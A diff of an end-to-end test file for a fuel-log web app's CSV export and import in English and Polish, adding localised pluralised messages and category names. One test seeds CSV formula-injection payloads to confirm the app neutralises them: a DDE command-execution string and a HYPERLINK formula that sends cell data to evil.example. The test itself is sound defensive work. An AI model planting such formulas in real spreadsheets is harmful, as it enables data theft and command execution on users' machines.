@@ -3,6 +3,7 @@
 // back into a new vehicle, and bad files refused with their message and nothing changed; in English
 // and Polish.
 import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
+import { wstawWartosci } from '../src/lang/plural';
 import type { Browser, BrowserContext, Page } from 'playwright-core';
 import { appUrl, launch, phoneContext } from './browser';
 import { openDbTool, readDb, seed, type SeedData } from './seed';
@@ -97,6 +98,10 @@ describe.each<Language>(['en', 'pl'])('CSV in %s', (lang) => {
     expect(await kopia.scope('aktywny').isChecked()).toBe(true);
     const one = await kopia.download('eksport');
     expect(one.name).toMatch(/^odoleo-\d{4}-\d{2}-\d{2}\.csv$/);
+    // The export says what it saved.
+    await kopia.infoDialog().waitFor();
+    expect(await kopia.infoMessage().innerText()).toBe(wstawWartosci(text('csv_zapisano'), { n: 2, name: one.name }, lang));
+    await kopia.closeInfo();
     expect(one.text.split('\r\n')).toEqual([
       'vehicle,date,odometer,amount,price_per_unit,total_cost,full,reserve,consumption,distance_unit,volume_unit,currency,missed,note',
       'Fiat,2024-01-05,10000,40,6.5,260,1,0,,km,l,PLN,0,',
@@ -129,7 +134,7 @@ describe.each<Language>(['en', 'pl'])('CSV in %s', (lang) => {
 
     await preview.importButton().click();
     await kopia.infoDialog().waitFor();
-    expect(await kopia.infoMessage().innerText()).toBe(text('csv_zaimportowano').replace('{n}', '4').replace('{m}', '2'));
+    expect(await kopia.infoMessage().innerText()).toBe(wstawWartosci(text('csv_zaimportowano'), { n: 4, m: 2 }, lang));
     const db = await readDb(page);
     expect(db.auto.map((a) => [a.nazwa, a.opis, a.aktywny])).toEqual([['Fiat', '', 1], ['Opel', '', 0], ['Civic', 'Honda Civic', 0], ['Mazda 3', '', 0]]);
     const civic = db.tankowanie.filter((r) => r.id_auto === db.auto[2].id);
@@ -169,13 +174,17 @@ describe.each<Language>(['en', 'pl'])('CSV in %s', (lang) => {
     ];
     const { page, kopia } = await openKopia(lang, logOf(lang), undefined, costs);
     const shell = new ShellPage(page);
-    const [, file] = await kopia.downloads('eksport', 2);
+    const [first, file] = await kopia.downloads('eksport', 2);
     expect(file.name).toMatch(/^odoleo-koszty-\d{4}-\d{2}-\d{2}\.csv$/);
+    await kopia.infoDialog().waitFor();
+    expect(await kopia.infoMessage().innerText()).toBe(
+      `${wstawWartosci(text('csv_zapisano'), { n: 2, name: first.name }, lang)} ${wstawWartosci(text('csv_zapisano_koszty'), { n: 3, name: file.name }, lang)}`);
     expect(file.text.split('\r\n')).toEqual([
       'vehicle,date,odometer,category,amount,currency,note',
-      'Fiat,2024-01-15,10400,serwis,250.5,PLN,"oil ""5W30"", filters"',
-      'Fiat,2024-02-01,,mycie,30,PLN,',
-      'Fiat,2024-02-10,10800,oplaty_drogowe,12.4,PLN,A4',
+      // The categories are named in the language of the settings.
+      `Fiat,2024-01-15,10400,${text('kategoria_serwis')},250.5,PLN,"oil ""5W30"", filters"`,
+      `Fiat,2024-02-01,,${text('kategoria_mycie')},30,PLN,`,
+      `Fiat,2024-02-10,10800,${text('kategoria_oplaty_drogowe')},12.4,PLN,A4`,
       '',
     ]);
     const exported = (await storedCosts(page)).filter((k) => k.nazwa === 'Fiat');
@@ -201,7 +210,7 @@ describe.each<Language>(['en', 'pl'])('CSV in %s', (lang) => {
     await preview.importButton().click();
     await other.kopia.infoDialog().waitFor();
     expect(await other.kopia.infoMessage().innerText()).toBe(
-      `${text('csv_zaimportowano').replace('{n}', '0').replace('{m}', '1')} ${text('csv_zaimportowano_koszty').replace('{n}', '3')}`);
+      `${wstawWartosci(text('csv_zaimportowano'), { n: 0, m: 1 }, lang)} ${text('csv_zaimportowano_koszty').replace('{n}', '3')}`);
     expect(await storedCosts(other.page)).toEqual(exported);
 
     await other.page.goto(`${appUrl()}#auto-lista`);
@@ -226,7 +235,7 @@ describe.each<Language>(['en', 'pl'])('CSV in %s', (lang) => {
     }, undefined, [[1, '2024-01-15', '', 'serwis', 10, "+cmd|' /C calc'!A0"]]);
     const [refuellings, costs] = await kopia.downloads('eksport', 2);
     expect(refuellings.text.split('\r\n')[1]).toBe(`"'=HYPERLINK(""http://evil.example/?x=""&A1,""Click"")",2024-01-05,10000,40,6.5,260,1,0,,km,l,PLN,0,'@SUM(1+1)`);
-    expect(costs.text.split('\r\n')[1]).toBe(`"'=HYPERLINK(""http://evil.example/?x=""&A1,""Click"")",2024-01-15,,serwis,10,PLN,'+cmd|' /C calc'!A0`);
+    expect(costs.text.split('\r\n')[1]).toBe(`"'=HYPERLINK(""http://evil.example/?x=""&A1,""Click"")",2024-01-15,,${text('kategoria_serwis')},10,PLN,'+cmd|' /C calc'!A0`);
     await context?.close();
 
     const other = await openKopia(lang, { ...logOf(lang), auta: [{ nazwa: 'Opel', opis: '', aktywny: 1, synchro: 0 }], tankowania: [] });
@@ -261,7 +270,7 @@ describe.each<Language>(['en', 'pl'])('CSV in %s', (lang) => {
     const whileReading = await page.evaluate(() => window.__progressSeen ?? []);
     await preview.importButton().click();
     await kopia.infoDialog().waitFor();
-    expect(await kopia.infoMessage().innerText()).toBe(text('csv_zaimportowano').replace('{n}', '10000').replace('{m}', '1'));
+    expect(await kopia.infoMessage().innerText()).toBe(wstawWartosci(text('csv_zaimportowano'), { n: 10000, m: 1 }, lang));
     const all = await page.evaluate(() => window.__progressSeen ?? []);
     const whileWriting = all.slice(whileReading.length);
     // The bar shows values between the start and the end, rising, in both phases.
